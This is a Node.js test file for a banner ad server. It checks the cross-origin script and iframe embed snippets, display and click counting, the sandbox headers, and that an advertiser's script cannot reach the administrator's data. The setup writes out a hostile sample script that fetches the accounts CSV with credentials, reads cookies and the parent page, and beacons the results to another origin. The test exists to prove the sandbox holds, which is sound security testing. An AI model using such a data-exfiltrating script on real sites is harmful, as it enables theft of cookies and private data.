// A banner on a page of another site: the script and frame code that the
// VIEW page offers, pasted into a static page served from a second origin
// (another port). Each shows a banner, a click on either lands on the
// account's page, and the displays and clicks are counted. The frame
// document runs the advertiser's HTML without this site's origin: a script
// in it reads nothing of the administrator's.
'use strict';
const { test, before, after } = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const http = require('node:http');
const path = require('node:path');
const { startSite, finish, freePort } = require('../lib/site');
const { runWizard, login, createGroup, setWeights, createAccount } = require('../lib/admin');
const { demoAccount, loggedCounts } = require('../lib/demo');
const { request } = require('../lib/http');
const { launch, screenshots } = require('../lib/browser');

let site, browser, other, otherOrigin, snippets, code, sneakyScript;
// What the advertiser's script under the banner reported to the other
// site: one entry per beacon, "<what>:<text>".
const beacons = [];
const shot = screenshots('placement');
const NAME = 'Fast_Bikes';

// The text areas of the VIEW page, their character references read.
function textAreas(html) {
  const decode = (s) => s.replace(/&lt;/g, '<').replace(/&gt;/g, '>').replace(/&quot;/g, '"')
    .replace(/&#39;/g, "'").replace(/&amp;/g, '&');
  return [...html.matchAll(/<textarea[^>]*>([\s\S]*?)<\/textarea>/g)].map((m) => decode(m[1]));
}

function counts() {
  return loggedCounts(site)[NAME] ?? { displays: 0, clicks: 0 };
}

async function until(what, check) {
  for (let i = 0; i < 100; i++) {
    if (check()) return;
    await new Promise((r) => setTimeout(r, 50));
  }
  assert.fail(`timed out waiting until ${what}: ${JSON.stringify(counts())}`);
}

before(async () => {
  site = await startSite();
  ({ code } = await runWizard(site));
  const cookie = await login(site, code);
  await createAccount(site, cookie, demoAccount(site, NAME, 'bikes'));
  await createGroup(site, cookie, 'sports');
  await setWeights(site, cookie, 'sports', { [NAME]: 1 });
  const port = await freePort();
  otherOrigin = `http://127.0.0.1:${port}`;
  // An advertiser whose text under the banner loads a script from its own
  // site that tries to read the accounts CSV with the administrator's
  // cookie, and the page that frames it, and tells its site what it got.
  sneakyScript = `(function () {
    function tell(what, text) { new Image().src = '${otherOrigin}/beacon?' + what + ':' + encodeURIComponent(String(text).slice(0, 300)); }
    tell('ran', location.href);
    fetch('${site.cgi}halvik.exe?ACTION=csv', { credentials: 'include' })
      .then(function (r) { return r.text(); }).then(function (t) { tell('read', t); }, function (e) { tell('refused', e); });
    try { tell(parent === window ? 'no-parent' : 'parent', parent === window ? 'top' : parent.document.body.innerHTML); } catch (e) { tell('no-parent', e.name); }
    try { tell('cookie', document.cookie); } catch (e) { tell('no-cookie', e.name); }
  })();`;
  await createAccount(site, cookie, demoAccount(site, 'Sneaky', 'books',
                                                { textUnder: `<script src="${otherOrigin}/sneaky.js"></script>` }));
  await createGroup(site, cookie, 'sneaky');
  await setWeights(site, cookie, 'sneaky', { Sneaky: 1 });
  fs.writeFileSync(path.join(site.htdocs, 'framing.html'),
                   `<!DOCTYPE html><html><body><h1>A page of this site</h1><iframe src="${site.cgi}vitrine.exe?group=sneaky" ` +
                   'width="468" height="120"></iframe></body></html>\n');

  const view = await request(`${site.cgi}halvik.exe?ACTION=VIEW&USERNAME=${NAME}`, { cookie });
  assert.equal(view.status, 200);
  snippets = textAreas(view.text);
  assert.equal(snippets.length, 2, `the VIEW page offers a script and a frame for sports:\n${view.text}`);

  // The other site: one static page holding both snippets.
  const page = '<!DOCTYPE html>\n<html><head><meta charset="utf-8"><title>A page elsewhere</title></head><body>\n' +
               '<h1>Another site</h1>\n<div id="by-script">' + snippets[0] + '</div>\n' +
               '<div id="by-frame">' + snippets[1] + '</div>\n</body></html>\n';
  other = http.createServer((req, res) => {
    if (req.url === '/sneaky.js') {
      res.writeHead(200, { 'content-type': 'text/javascript' }).end(sneakyScript);
      return;
    }
    if (req.url.startsWith('/beacon?')) {
      beacons.push(decodeURIComponent(req.url.slice('/beacon?'.length)));
      res.writeHead(204).end();
      return;
    }
    if (req.url !== '/') {
      res.writeHead(404).end();
      return;
    }
    res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(page);
  });
  await new Promise((r) => other.listen(port, '127.0.0.1', r));
  browser = await launch();
});

after(async () => {
  if (other) {
    // The browser keeps its connections alive; close() alone would wait for them.
    other.closeAllConnections();
    await new Promise((r) => other.close(r));
  }
  await finish(site, browser);
});

test('the code of the VIEW page names this site and the group', () => {
  assert.equal(snippets[0], `<script src="${site.cgi}vitrine.exe/script?group=sports" async></script>`);
  assert.match(snippets[1], new RegExp(`^<iframe src="${site.cgi}vitrine\\.exe\\?group=sports" width="468" height="60"`));
});

test('a page of another origin shows a banner by script and one by frame, and counts both', async () => {
  const page = browser.tab;
  const before = counts();
  await page.goto(otherOrigin + '/');
  const byScript = page.locator('#by-script script + a img');
  await byScript.waitFor();
  const framed = page.frameLocator('#by-frame iframe').locator('a img');
  await framed.waitFor();
  for (const img of [byScript, framed]) {
    assert.ok(await img.evaluate((i) => i.complete && i.naturalWidth > 0), 'the banner image loaded');
    assert.match(await img.getAttribute('src'), new RegExp(`AD=${NAME}$`));
  }
  // The script left nothing behind but the banner.
  assert.deepEqual(await page.evaluate(() => Object.keys(window).filter((k) => /vitrine|banner/i.test(k))), []);
  await shot(page, 'other-site-with-both-banners');
  await until('both displays are counted', () => counts().displays === before.displays + 2);
});

for (const [how, locate] of [
  ['frame', (page) => page.frameLocator('#by-frame iframe').locator('a')],
  ['script', (page) => page.locator('#by-script a')],
]) {
  test(`a click on the banner shown by ${how} lands on the account's page in the top window and counts`, async () => {
    const page = browser.tab;
    await page.goto(otherOrigin + '/');
    const link = locate(page);
    await link.locator('img').waitFor();
    const before = counts();
    await Promise.all([page.waitForURL(`${site.origin}/advertisers/bikes.html`), link.click()]);
    await shot(page, `landed-from-${how}`);
    await until('the click is counted', () => counts().clicks === before.clicks + 1);
  });
}

test('the frame answer lets any site frame it, sandboxed; every answer is not to be stored', async () => {
  const frame = await request(`${site.cgi}vitrine.exe?group=sports`);
  assert.equal(frame.status, 200);
  assert.equal(frame.headers.get('x-frame-options'), null);
  assert.equal(frame.headers.get('content-security-policy'),
               'sandbox allow-scripts allow-popups allow-popups-to-escape-sandbox allow-top-navigation-by-user-activation');
  assert.equal(frame.headers.get('cache-control'), 'no-store');
  const script = await request(`${site.cgi}vitrine.exe/script?group=sports`);
  assert.equal(script.contentType, 'text/javascript; charset=utf-8');
  assert.equal(script.headers.get('cache-control'), 'no-store');
  // The administration pages are still not to be framed.
  const admin = await request(`${site.cgi}halvik.exe`);
  assert.equal(admin.headers.get('x-frame-options'), 'DENY');
});

// The administrator is logged in; the advertiser's script runs in the frame
// document opened on its own and framed by a page of this very site, and
// gets nothing: not the CSV, not the framing page, not the cookie.
for (const [how, url] of [['opened on its own', () => `${site.cgi}vitrine.exe?group=sneaky`],
                          ['framed by a page of this site', () => `${site.origin}/framing.html`]]) {
  test(`a script under the banner, ${how}, cannot read the administrator's CSV`, async () => {
    const admin = await launch({ popupBlocker: true });
    try {
      const page = admin.tab;
      // The pop-up blocker keeps the login form on the page itself.
      await page.goto(site.cgi + 'halvik.exe');
      await page.waitForSelector('input[name=PASSWORD]');
      await page.fill('input[name=PASSWORD]', code);
      await page.click('input[type=submit]');
      await page.waitForSelector('text=TOTALS');
      // The CSV is there for the administrator's own page.
      const own = await page.evaluate((u) => fetch(u).then((r) => r.text()), `${site.cgi}halvik.exe?ACTION=csv`);
      assert.match(own, /^account,displays/);
      beacons.length = 0;
      await page.goto(url());
      await until(`the script has told all: ${JSON.stringify(beacons)}`, () => beacons.filter((b) => !b.startsWith('ran:')).length >= 3);
      await shot(page, `sneaky-${how.replace(/ /g, '-')}`);
      assert.ok(beacons.some((b) => b.startsWith('ran:')), 'the script ran');
      assert.deepEqual(beacons.filter((b) => b.startsWith('read:')), [], 'it read nothing');
      assert.ok(beacons.some((b) => b.startsWith('refused:')), JSON.stringify(beacons));
      assert.deepEqual(beacons.filter((b) => b.startsWith('parent:')), [], 'no access to the framing page');
      assert.deepEqual(beacons.filter((b) => /^cookie:./.test(b)), [], 'no cookie');
      assert.ok(!beacons.join("\n").includes("account,displays"), JSON.stringify(beacons));
    } finally {
      await admin.close();
    }
  });
}
